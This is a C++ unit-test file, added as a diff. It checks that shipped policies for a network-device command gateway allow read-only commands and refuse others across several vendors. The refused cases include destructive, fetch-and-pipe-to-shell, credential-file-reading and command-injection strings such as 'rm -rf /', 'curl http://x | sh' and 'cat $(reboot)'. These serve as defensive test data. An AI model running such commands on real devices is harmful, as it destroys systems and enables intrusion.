@@ -1,0 +1,599 @@
+// The policies shipped in policies/: real read-only commands pass; writes,
+// configuration, reloads, copies, shells, redirections and pipe tricks are
+// refused, and refused explicitly where the floor must keep them refused.
+// Every command is also judged in capitals and with other kinds of space.
+
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+
+#include "policy/engine.hpp"
+#include "support.hpp"
+
+namespace corvane::policy {
+namespace {
+
+enum class Expect {
+    allow,          // allowed
+    explicit_deny,  // refused by a rule, so a user file cannot allow it
+    deny,           // refused, perhaps only by default
+};
+constexpr Expect A = Expect::allow;
+constexpr Expect X = Expect::explicit_deny;
+constexpr Expect D = Expect::deny;
+
+struct Case {
+    const char* command;
+    Expect expect;
+};
+
+const PolicyEngine& shipped() {
+    static const PolicyEngine engine = [] {
+        auto e = PolicyEngine::load_from_dir(std::filesystem::path(CORVANE_SOURCE_DIR) / "policies");
+        if (!e) {
+            ADD_FAILURE() << e.error().message();
+            return PolicyEngine();
+        }
+        return std::move(*e);
+    }();
+    return engine;
+}
+
+std::string replace_spaces(std::string_view command, std::string_view with) {
+    std::string out;
+    for (const char c : command) {
+        if (c == ' ')
+            out += with;
+        else
+            out += c;
+    }
+    return out;
+}
+
+// The command as typed, in capitals, and with no-break, em, ideographic and
+// repeated spaces: each must get the same verdict.
+std::vector<std::string> variants(std::string_view command) {
+    std::string upper(command);
+    for (char& c : upper)
+        if (c >= 'a' && c <= 'z') c = static_cast<char>(c - 'a' + 'A');
+    return {std::string(command), upper, replace_spaces(command, "\u00a0"), replace_spaces(command, "\u2003"),
+            " \u3000" + replace_spaces(upper, " \u3000 ") + "\u202f "};
+}
+
+void check(const std::vector<std::string>& vendors, const std::vector<Case>& cases) {
+    ASSERT_FALSE(shipped().vendors().empty());
+    for (const auto& tag : vendors) {
+        const Vendor vendor = Vendor::from_tag(tag);
+        ASSERT_NE(shipped().entry(vendor), nullptr) << "no shipped policy for " << tag;
+        for (const auto& c : cases) {
+            for (const auto& command : variants(c.command)) {
+                const Decision d = shipped().evaluate(vendor, command);
+                const auto* refused = std::get_if<Deny>(&d);
+                switch (c.expect) {
+                    case Expect::allow:
+                        EXPECT_EQ(text(d), allow) << tag << ": " << command;
+                        break;
+                    case Expect::explicit_deny:
+                        EXPECT_TRUE(refused && !refused->default_deny)
+                            << tag << ": " << command << " -> " << text(d);
+                        break;
+                    case Expect::deny:
+                        EXPECT_TRUE(refused) << tag << ": " << command << " -> " << text(d);
+                        break;
+                }
+            }
+        }
+    }
+}
+
+// Commands that never reach a device, whatever the vendor.
+const std::vector<Case> kEveryVendor = {
+    {"", D},        {"show version\n", D}, {"show ver\tsion", D}, {"show version\r", D},
+    {"\x1b[2J", D}, {"show clock\x7f", D}, {"show version |", D}, {"show version | | include x", D},
+    {"'", D},
+};
+
+TEST(ShippedPolicies, EveryVendorHasOne) {
+    std::vector<std::string> tags;
+    for (const auto& v : shipped().vendors()) tags.emplace_back(v.tag());
+    EXPECT_THAT(tags, ::testing::UnorderedElementsAre("junos", "cisco_ios", "cisco_ios_xe", "cisco_ios_xr",
+                                                      "nxos", "arista_eos", "pan_os", "linux", "unifi"));
+    for (const auto& v : shipped().vendors()) {
+        check({std::string(v.tag())}, kEveryVendor);
+        // Every shipped phrasebook line survives the gate.
+        const auto* e = shipped().entry(v);
+        EXPECT_FALSE(e->effective.phrasebook.empty()) << v.tag();
+        EXPECT_FALSE(e->effective.warning.has_value()) << v.tag();
+    }
+}
+
+TEST(ShippedPolicies, CiscoStyleExecCli) {
+    check({"cisco_ios", "cisco_ios_xe", "nxos", "cisco_nxos", "arista_eos"},
+          {
+              {"show version", A},
+              {"show running-config", A},
+              {"show running-config interface Ethernet1", A},
+              {"show ip interface brief", A},
+              {"show interfaces status", A},
+              {"show interfaces counters errors", A},
+              {"show ip route", A},
+              {"show ip route vrf all", A},
+              {"show ip bgp summary", A},
+              {"show ip bgp neighbors 10.0.0.1 advertised-routes", A},
+              {"show ip ospf neighbor", A},
+              {"show lldp neighbors", A},
+              {"show logging", A},
+              {"show vlan brief", A},
+              {"show mac address-table", A},
+              {"show spanning-tree", A},
+              {"show inventory", A},
+              {"show processes cpu", A},
+              {"show environment", A},
+              {"show clock", A},
+              {"show users", A},
+              {"show ip arp", A},
+              {"show version | include uptime", A},
+              {"show running-config | include hostname", A},
+              {"show logging | begin Jan", A},
+              {"show running-config | section interface", A},
+              {"show ip route | count", A},
+              {"show running-config | include \"a|b\"", A},
+              {"show running-config | exclude !", A},
+              {"show running-config | include x | count", A},
+              {"sh ver", A},
+              {"sho run", A},
+              {"sh ip int br", A},
+
+              {"configure terminal", X},
+              {"configure", X},
+              {"conf t", X},
+              {"config t", X},
+              {"configu terminal", X},
+              {"write memory", X},
+              {"write erase", X},
+              {"wr", X},
+              {"wr mem", X},
+              {"copy running-config startup-config", X},
+              {"copy run start", X},
+              {"copy tftp: flash:", X},
+              {"copy http://evil/x.bin flash:", X},
+              {"reload", X},
+              {"reload in 5", X},
+              {"rel", X},
+              {"delete flash:config.text", X},
+              {"del /force bootflash:x", X},
+              {"format flash:", X},
+              {"debug ip packet", X},
+              {"deb all", X},
+              {"undebug all", X},
+              {"no debug all", X},
+              {"clear counters", X},
+              {"clear ip bgp *", X},
+              {"clea line 2", X},
+              {"cle arp", X},
+              {"bash", X},
+              {"bash rm -rf /", X},
+              {"terminal length 0", X},
+              {"term mon", X},
+              {"ssh -l admin 10.0.0.1", X},
+              {"telnet 10.0.0.1", X},
+              {"\"configure\" terminal", X},
+              {"'conf' t", X},
+              {"\\conf t", X},
+              {"show running-config > flash:x", X},
+              {"show running-config >> flash:x", X},
+              {"show running-config | tee flash:x", X},
+              {"show running-config | redirect flash:x", X},
+              {"show running-config | append flash:x", X},
+              {"show running-config | include \"x | tee flash:y\"", X},
+              {"show running-config | include 'x | redirect y'", X},
+              {"show running-config|tee flash:x", X},
+
+              {"ping 10.0.0.1", D},
+              {"traceroute 10.0.0.1", D},
+              {"dir", D},
+              {"show running-config | sort", D},
+              {"s version", D},
+              {"showrun", D},
+              {"| show version", D},
+          });
+}
+
+TEST(ShippedPolicies, CiscoIosAndIosXe) {
+    check({"cisco_ios", "cisco_ios_xe"}, {
+                                             {"show cdp neighbors detail", A},
+                                             {"show run | i interface", A},
+                                             {"show run | sec bgp", A},
+                                             {"show run | e !", A},
+                                             {"enable", X},
+                                             {"disable", X},
+                                             {"tclsh", X},
+                                             {"tcl", X},
+                                             {"guestshell run bash", X},
+                                             {"request platform software system shell", X},
+                                             {"req platform software package clean", X},
+                                             {"event manager run x", X},
+                                             {"archive download-sw x", X},
+                                             {"configure replace flash:x force", X},
+                                             {"erase startup-config", X},
+                                             {"erase nvram:", X},
+                                             {"rename flash:a flash:b", X},
+                                             {"more flash:config.text", X},
+                                             {"verify /md5 flash:x", X},
+                                             {"install add file bootflash:x", X},
+                                             {"test crash", X},
+                                             {"send *", X},
+                                             {"crypto key zeroize rsa", X},
+                                             {"clock set 10:00:00 1 jan 2030", X},
+                                             {"monitor capture cap start", X},
+                                             {"u all", X},
+                                             {"un all", X},
+                                             {"show run | r flash:x", X},
+                                             {"show run | t flash:x", X},
+                                             {"show run | format flash:x", X},
+                                         });
+}
+
+TEST(ShippedPolicies, Nxos) {
+    check({"nxos", "cisco_nxos"}, {
+                                      {"show interface brief", A},
+                                      {"show vpc brief", A},
+                                      {"show port-channel summary", A},
+                                      {"show ip route vrf all | json", A},
+                                      {"show interface | i error", A},
+                                      {"show logging last 50", A},
+                                      {"run bash", X},
+                                      {"run bash sudo su", X},
+                                      {"python", X},
+                                      {"tclsh", X},
+                                      {"guestshell", X},
+                                      {"attach module 1", X},
+                                      {"checkpoint c1", X},
+                                      {"rollback running-config checkpoint c1", X},
+                                      {"install all nxos bootflash:x", X},
+                                      {"system switchover", X},
+                                      {"move bootflash:a bootflash:b", X},
+                                      {"ethanalyzer local interface inband write bootflash:x", X},
+                                      {"show run | vsh", X},
+                                      {"show run | email to x@y", X},
+                                      {"show run | python", X},
+                                  });
+}
+
+TEST(ShippedPolicies, AristaEos) {
+    check({"arista_eos"}, {
+                              {"show mlag", A},
+                              {"show interfaces status | grep connected", A},
+                              {"show ip route | json", A},
+                              {"show logging last 50 | tail", A},
+                              {"show version | no-more", A},
+                              {"enable", X},
+                              {"zerotouch cancel", X},
+                              {"python-shell", X},
+                              {"tcpdump", X},
+                              {"reset system storage secure", X},
+                              {"platform trident", X},
+                              {"show run | bash rm x", X},
+                              {"show run | awk '{print}'", X},
+                              {"show run | xargs", X},
+                              {"show run | sh", X},
+                          });
+}
+
+TEST(ShippedPolicies, CiscoIosXr) {
+    check({"cisco_ios_xr"}, {
+                                {"show version", A},
+                                {"show running-config", A},
+                                {"show ipv4 interface brief", A},
+                                {"show route", A},
+                                {"show route summary", A},
+                                {"show bgp summary", A},
+                                {"show isis neighbors", A},
+                                {"show mpls ldp neighbor brief", A},
+                                {"show platform", A},
+                                {"show logging", A},
+                                {"show interfaces brief", A},
+                                {"show controllers optics 0/0/0/0", A},
+                                {"sh ver", A},
+                                {"show running-config | include hostname", A},
+                                {"show running-config | begin router bgp", A},
+                                {"show route | count", A},
+                                {"show running-config | exclude !", A},
+                                {"show logging | inc error", A},
+                                {"configure", X},
+                                {"conf t", X},
+                                {"configure exclusive", X},
+                                {"admin", X},
+                                {"admin show platform", X},
+                                {"run", X},
+                                {"run ls /", X},
+                                {"bash", X},
+                                {"ksh", X},
+                                {"copy running-config disk0:x", X},
+                                {"reload", X},
+                                {"reload location all", X},
+                                {"hw-module location 0/0/CPU0 reload", X},
+                                {"install add source harddisk:x", X},
+                                {"upgrade hw-module fpd all", X},
+                                {"process restart bgp", X},
+                                {"proc shutdown ospf", X},
+                                {"delete disk0:x", X},
+                                {"format disk0:", X},
+                                {"mkdir disk0:x", X},
+                                {"debug bgp update", X},
+                                {"undebug all", X},
+                                {"clear bgp *", X},
+                                {"clear counters", X},
+                                {"rollback configuration last 1", X},
+                                {"commit", X},
+                                {"load disk0:x", X},
+                                {"crypto key generate rsa", X},
+                                {"ssh 10.0.0.1", X},
+                                {"telnet 10.0.0.1", X},
+                                {"terminal length 0", X},
+                                {"monitor interface", X},
+                                {"\"configure\"", X},
+                                {"show running-config | file disk0:x", X},
+                                {"show running-config | append disk0:x", X},
+                                {"show running-config | utility egrep x", X},
+                                {"show running-config | include \"x | file disk0:y\"", X},
+                                {"show running-config > disk0:x", X},
+                                {"ping 10.0.0.1", D},
+                                {"traceroute 10.0.0.1", D},
+                                {"show running-config | sort", D},
+                            });
+}
+
+TEST(ShippedPolicies, Junos) {
+    check({"junos"}, {
+                         {"show version", A},
+                         {"show configuration", A},
+                         {"show configuration | display set", A},
+                         {"show configuration | display set | match interfaces", A},
+                         {"show interfaces terse", A},
+                         {"show interfaces ge-0/0/0 extensive", A},
+                         {"show route", A},
+                         {"show route summary", A},
+                         {"show route table inet.0 protocol bgp", A},
+                         {"show bgp summary", A},
+                         {"show bgp neighbor 10.0.0.1", A},
+                         {"show ospf neighbor", A},
+                         {"show chassis hardware", A},
+                         {"show chassis alarms", A},
+                         {"show system alarms", A},
+                         {"show system uptime", A},
+                         {"show lldp neighbors", A},
+                         {"show log messages", A},
+                         {"show log messages | last 50", A},
+                         {"show log messages | match error", A},
+                         {"show interfaces | except down", A},
+                         {"show route | count", A},
+                         {"show arp no-resolve", A},
+                         {"show configuration | compare rollback 1", A},
+                         {"show interfaces | no-more", A},
+                         {"show log messages | match \"error|fail\"", A},
+                         {"sh ver", A},
+                         {"sho route", A},
+                         {"configure", X},
+                         {"configure private", X},
+                         {"configure exclusive", X},
+                         {"conf", X},
+                         {"edit", X},
+                         {"commit", X},
+                         {"commit confirmed 5", X},
+                         {"rollback 1", X},
+                         {"load override /var/tmp/x", X},
+                         {"set system host-name x", X},
+                         {"set cli screen-length 0", X},
+                         {"delete interfaces ge-0/0/0", X},
+                         {"request system reboot", X},
+                         {"request system halt", X},
+                         {"request system zeroize", X},
+                         {"request system software add /var/tmp/x.tgz", X},
+                         {"req sys reboot", X},
+                         {"restart routing", X},
+                         {"rest chassisd", X},
+                         {"start shell", X},
+                         {"start shell sh", X},
+                         {"start shell user root", X},
+                         {"star sh", X},
+                         {"shell", X},
+                         {"file delete /var/tmp/x", X},
+                         {"file copy /var/tmp/x ftp://host/x", X},
+                         {"file show /etc/master.passwd", X},
+                         {"clear bgp neighbor all", X},
+                         {"clear interfaces statistics all", X},
+                         {"monitor traffic interface ge-0/0/0", X},
+                         {"monitor start messages", X},
+                         {"test policy x 0/0", X},
+                         {"op x", X},
+                         {"ssh 10.0.0.1", X},
+                         {"telnet 10.0.0.1", X},
+                         {"\"configure\"", X},
+                         {"'request' system reboot", X},
+                         {"show configuration | save /var/tmp/x", X},
+                         {"show log messages | append /var/tmp/x", X},
+                         {"show log messages | tee /var/tmp/x", X},
+                         {"show log messages | request message all message hi", X},
+                         {"show log messages | refresh 5", X},
+                         {"show log messages | match \"x | save /var/tmp/y\"", X},
+                         {"show configuration > /var/tmp/x", X},
+                         {"ping 10.0.0.1", D},
+                         {"traceroute 10.0.0.1", D},
+                         {"show route | sort", D},
+                     });
+}
+
+TEST(ShippedPolicies, PanOs) {
+    check({"pan_os"}, {
+                          {"show system info", A},
+                          {"show interface all", A},
+                          {"show interface ethernet1/1", A},
+                          {"show routing route", A},
+                          {"show routing protocol bgp summary", A},
+                          {"show session info", A},
+                          {"show session all", A},
+                          {"show high-availability state", A},
+                          {"show jobs all", A},
+                          {"show counter global", A},
+                          {"show system resources", A},
+                          {"show config running", A},
+                          {"show clock", A},
+                          {"show arp all", A},
+                          {"show log system | match error", A},
+                          {"show session all | except tcp", A},
+                          {"show running security-policy", A},
+                          {"configure", X},
+                          {"conf", X},
+                          {"commit", X},
+                          {"commit force", X},
+                          {"set cli pager off", X},
+                          {"set system setting target-vsys vsys1", X},
+                          {"delete config saved x", X},
+                          {"load config from x.xml", X},
+                          {"save config to x.xml", X},
+                          {"import configuration from scp", X},
+                          {"export configuration to x", X},
+                          {"request restart system", X},
+                          {"request shutdown system", X},
+                          {"request system software install version 11.0.0", X},
+                          {"request license fetch", X},
+                          {"req restart system", X},
+                          {"debug software restart process mgmt", X},
+                          {"clear session all", X},
+                          {"clear log traffic", X},
+                          {"scp export log to x", X},
+                          {"tftp import software from x", X},
+                          {"schedule x", X},
+                          {"test security-policy-match from x", X},
+                          {"ssh host 10.0.0.1", X},
+                          {"tail follow yes mp-log ms.log", X},
+                          {"less mp-log ms.log", X},
+                          {"\"request\" restart system", X},
+                          {"show system info | tee x", X},
+                          {"show system info > x", X},
+                          {"show system info | match \"a | save x\"", X},
+                          {"ping host 10.0.0.1", D},
+                          {"show system info | sort", D},
+                      });
+}
+
+TEST(ShippedPolicies, Linux) {
+    check({"linux"}, {
+                         {"uname -a", A},
+                         {"uptime", A},
+                         {"whoami", A},
+                         {"id", A},
+                         {"hostname", A},
+                         {"date", A},
+                         {"free -m", A},
+                         {"df -h", A},
+                         {"lsblk", A},
+                         {"lscpu", A},
+                         {"ps -ef", A},
+                         {"ip addr", A},
+                         {"ip -br addr", A},
+                         {"ip route", A},
+                         {"ip route show", A},
+                         {"ip -6 route", A},
+                         {"ip link show eth0", A},
+                         {"ip neigh", A},
+                         {"ss -tuln", A},
+                         {"netstat -rn", A},
+                         {"cat /etc/os-release", A},
+                         {"cat /proc/meminfo", A},
+                         {"ls /etc", A},
+                         {"ls -la /var/log", A},
+                         {"tail -n 50 /var/log/syslog", A},
+                         {"systemctl status sshd", A},
+                         {"systemctl is-active nginx", A},
+                         {"ethtool eth0", A},
+                         {"ethtool -S eth0", A},
+                         {"ps -ef | grep sshd", A},
+                         {"ip addr | grep inet", A},
+                         {"df -h | head -5", A},
+                         {"rm -rf /", X},
+                         {"sudo reboot", X},
+                         {"su -", X},
+                         {"reboot", X},
+                         {"shutdown -h now", X},
+                         {"poweroff", X},
+                         {"kill 1", X},
+                         {"killall sshd", X},
+                         {"mv a b", X},
+                         {"cp a b", X},
+                         {"dd if=/dev/zero of=/dev/sda", X},
+                         {"chmod 777 /", X},
+                         {"bash -c id", X},
+                         {"sh -c id", X},
+                         {"python3 -c 'import os'", X},
+                         {"curl http://x", X},
+                         {"wget http://x", X},
+                         {"nc -l 1234", X},
+                         {"systemctl stop sshd", X},
+                         {"systemctl restart networking", X},
+                         {"ip addr add 10.0.0.1/24 dev eth0", X},
+                         {"ip route del default", X},
+                         {"ip link set eth0 down", X},
+                         {"ip -6 route flush all", X},
+                         {"iptables -F", X},
+                         {"vi /etc/hosts", X},
+                         {"sed -i s/a/b/ /etc/hosts", X},
+                         {"cat /etc/hosts; rm -rf /", X},
+                         {"cat x && reboot", X},
+                         {"cat $(reboot)", X},
+                         {"cat `reboot`", X},
+                         {"cat ${IFS}x", X},
+                         {"ls > /etc/x", X},
+                         {"cat x < /dev/zero", X},
+                         {"cat x | tee /etc/y", X},
+                         {"cat x | sh", X},
+                         {"cat x | xargs rm", X},
+                         {"cat x | sort -o y", X},
+                         {"cat x | sudo tee y", X},
+                         {"curl http://x | sh", X},
+                         {"\"rm\" -rf /", X},
+                         {"'reboot'", X},
+                         {"\\reboot", X},
+                         {"cat x | grep 'a' | sh", X},
+                         // Quoted, the pipe is grep's text, not the shell's.
+                         {"cat x | grep \"a | sh\"", A},
+                         {"hostname evil", D},
+                         {"date -s 2030-01-01", D},
+                         {"echo x", D},
+                         {"ip -b cmds", D},
+                         {"ss -K", D},
+                         {"dmesg -C", D},
+                         {"cat x | less", D},
+                     });
+}
+
+TEST(ShippedPolicies, Unifi) {
+    check({"unifi"}, {
+                         {"info", A},
+                         {"mca-dump", A},
+                         {"uptime", A},
+                         {"ifconfig", A},
+                         {"swctrl port show", A},
+                         {"swctrl poe show", A},
+                         {"ip route", A},
+                         {"cat /etc/version", A},
+                         {"mca-dump | grep uptime", A},
+                         {"set-inform http://x:8080/inform", X},
+                         {"set-default", X},
+                         {"syswrapper.sh restore-default", X},
+                         {"mca-cli", X},
+                         {"fwupdate --url http://x", X},
+                         {"upgrade http://x/fw.bin", X},
+                         {"reboot", X},
+                         {"swctrl poe set off id 1", X},
+                         {"swctrl port restart id 1", X},
+                         {"rm -rf /", X},
+                         {"cat x; reboot", X},
+                         {"info | sh", X},
+                         {"'reboot'", X},
+                         {"ifconfig eth0 down", D},
+                     });
+}
+
+}  // namespace
+}  // namespace corvane::policy
